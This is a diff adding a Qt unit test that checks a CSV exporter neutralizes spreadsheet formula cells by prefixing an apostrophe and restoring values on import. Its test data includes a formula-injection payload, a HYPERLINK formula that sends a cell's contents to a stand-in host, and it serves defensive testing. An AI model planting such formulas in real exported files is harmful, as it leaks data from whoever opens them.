@@ -85,6 +85,8 @@ private Q_SLOTS:
     void exportFollowsTheLocale_data();
     void exportFollowsTheLocale();
     void exportFailureIsReported();
+    void formulaCellsBecomeText_data();
+    void formulaCellsBecomeText();
     void headers_data();
     void headers();
     void skippedRowsAreListed();
@@ -199,6 +201,54 @@ void TestModCsvIdentifikatorov::exportFailureIsReported()
     QVERIFY(!ExportovatCsv(z.Identifikatory(), subor, QLatin1Char(';'), &chyba));
     QVERIFY(chyba.startsWith(QStringLiteral("Chyba bola počas zápisu do súboru\r\n") + subor + QStringLiteral("\r\n")));
     QVERIFY(!QFileInfo::exists(subor));
+}
+
+// A cell a spreadsheet would run goes out with an apostrophe in front and
+// comes back without it; a cell that needs none goes out and comes back as
+// it is.
+void TestModCsvIdentifikatorov::formulaCellsBecomeText_data()
+{
+    QTest::addColumn<QString>("hodnota");
+    QTest::addColumn<QString>("bunka"); // as the file carries it, ';' between cells
+
+    QTest::newRow("=") << "=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")"
+                       << "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\"";
+    QTest::newRow("+") << "+421 900 123 456" << "'+421 900 123 456";
+    QTest::newRow("-") << "-1" << "'-1";
+    QTest::newRow("@") << "@SUM(A1:A9)" << "'@SUM(A1:A9)";
+    QTest::newRow("TAB") << "\t=1+1" << "'\t=1+1";
+    QTest::newRow("CR") << "\r=1+1" << "\"'\r=1+1\"";
+    QTest::newRow("apostrophe before =") << "'=1+1" << "''=1+1";
+    QTest::newRow("two apostrophes before -") << "''-2" << "'''-2";
+    QTest::newRow("apostrophe before a letter") << "'t Hooft" << "'t Hooft";
+    QTest::newRow("apostrophe alone") << "'" << "'";
+    QTest::newRow("dash inside") << "Nováková-Horváthová" << "Nováková-Horváthová";
+    QTest::newRow("= after a blank") << " =1" << "\" =1\"";
+    QTest::newRow("empty") << "" << "";
+}
+
+void TestModCsvIdentifikatorov::formulaCellsBecomeText()
+{
+    QFETCH(QString, hodnota);
+    QFETCH(QString, bunka);
+    claZariadenie povodna;
+    // In every text field the owner's data has; the code is the import's key.
+    povodna.Identifikatory().Add(kA, false, 0, hodnota, hodnota, hodnota, hodnota, hodnota);
+    const QString riadok = kA + QLatin1Char(';') + bunka + QLatin1Char(';') + bunka + QStringLiteral(";;") + bunka
+                           + QLatin1Char(';') + bunka + QStringLiteral(";0;") + bunka + QStringLiteral("\r\n");
+    const QByteArray data = ZostavitCsv(povodna.Identifikatory().NewEnum(), QLatin1Char(';'));
+    QCOMPARE(utf8(data), HlavickaCsv().join(QLatin1Char(';')) + QStringLiteral("\r\n") + riadok);
+
+    const VysledokCsv v = NacitatCsv(napisat(QStringLiteral("vzorce.csv"), data), claZariadenie().Identifikatory());
+    QVERIFY2(v.chyba.isEmpty(), qPrintable(v.chyba));
+    QVERIFY(v.preskocene.empty());
+    QCOMPARE(v.nove.size(), size_t(1));
+    const IdentifikatorPtr &id = v.nove.front();
+    QCOMPARE(id->Priezvisko(), hodnota);
+    QCOMPARE(id->Meno(), hodnota);
+    QCOMPARE(id->CisloBytuKancelarie(), hodnota);
+    QCOMPARE(id->Poschodie(), hodnota);
+    QCOMPARE(id->Poznamky(), claIdentifikator::NormalizovatRiadky(hodnota));
 }
 
 void TestModCsvIdentifikatorov::headers_data()
